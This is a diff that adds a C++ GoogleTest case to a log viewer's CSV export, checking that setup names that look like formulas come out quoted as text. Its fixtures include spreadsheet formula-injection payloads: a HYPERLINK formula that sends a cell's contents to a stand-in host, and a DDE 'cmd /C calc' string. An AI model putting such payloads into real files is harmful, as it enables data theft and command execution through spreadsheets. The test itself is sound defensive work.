@@ -2,8 +2,14 @@
 // directory, the CSV on standard output.
 #include <gtest/gtest.h>
 
+#include <QJsonArray>
+#include <QJsonDocument>
 #include <QProcess>
 #include <QProcessEnvironment>
+#include <string>
+#include <vector>
+
+#include "log/log_record.h"
 
 #include "tests/support/temp_dir.h"
 
@@ -76,6 +82,66 @@ TEST(CsvMode, WithoutAFileReadsTheProgramDirectorysLogsAndAMissingFileFails) {
     EXPECT_EQ(missing.exitCode, 1);
     EXPECT_NE(missing.err.find("cannot read /nonexistent/DQX10.LOG"), std::string::npos);
     EXPECT_EQ(missing.out, "");
+}
+
+// The rows of the CSV file `csv` as Python's csv module reads them.
+std::vector<std::vector<std::string>> RowsReadByPython(const std::filesystem::path& csv) {
+    QProcess python;
+    python.start(PYTHON3, {CSV_ROWS, QString::fromStdString(csv.string())});
+    python.waitForFinished(30000);
+    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
+    std::vector<std::vector<std::string>> rows;
+    for (const QJsonValue& row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
+        rows.emplace_back();
+        for (const QJsonValue& cell : row.toArray()) {
+            rows.back().push_back(cell.toString().toStdString());
+        }
+    }
+    return rows;
+}
+
+// Setups named like formulas: a spreadsheet opening the export shows the names as text, and
+// the numbers, negative ones too, stay numbers.
+TEST(CsvMode, ATitleASpreadsheetWouldRunIsExportedAsText) {
+    TempDir home;
+    WriteFile(home.path() / "win.ini", "[Intl]\nsDate=.\nsShortDate=dd/MM/yy\n");
+    const DateStyle style = MakeDateStyle(".", "dd/MM/yy");
+    const std::vector<std::string> titles = {
+        "=HYPERLINK(\"http://x.invalid/?\"&A1,\"Prices\")",
+        "+1+cmd|' /C calc'!A0",
+        "-2+3",
+        "@SUM(A1:A9)",
+        "\tTabbed",
+        "Plain ISP",
+    };
+    std::string log;
+    for (const std::string& title : titles) {
+        LogRecordValues record{.now = {.year = 126, .month = 11, .mday = 1, .hour = 8},
+                               .setupName = title,
+                               .session = 36000,
+                               .total = -18000,
+                               .today = 36000,
+                               .calls = -3};
+        log += FormatLogRecord(1, 255, style, record);
+    }
+    WriteFile(home.path() / "DQX10.LOG", log);
+    const ViewerRun run = Viewer({"--csv"}, home.path());
+    ASSERT_EQ(run.exitCode, 0) << run.err;
+    const auto csv = home.path() / "export.csv";
+    WriteFile(csv, run.out);
+
+    const auto rows = RowsReadByPython(csv);
+    ASSERT_EQ(rows.size(), titles.size() + 1) << run.out;
+    for (size_t i = 0; i < titles.size(); ++i) {
+        SCOPED_TRACE(titles[i]);
+        const auto& row = rows[i + 1];
+        ASSERT_EQ(row.size(), 11U);
+        const bool formulaLike = i + 1 < titles.size();
+        EXPECT_EQ(row[3], (formulaLike ? "'" : "") + titles[i]);
+        EXPECT_EQ(row[4], "3600");
+        EXPECT_EQ(row[5], "-1800");
+        EXPECT_EQ(row[8], "-3");
+    }
 }
 
 TEST(ViewerOptions, AnUnknownOptionIsRefusedAndQtsOwnAreNot) {
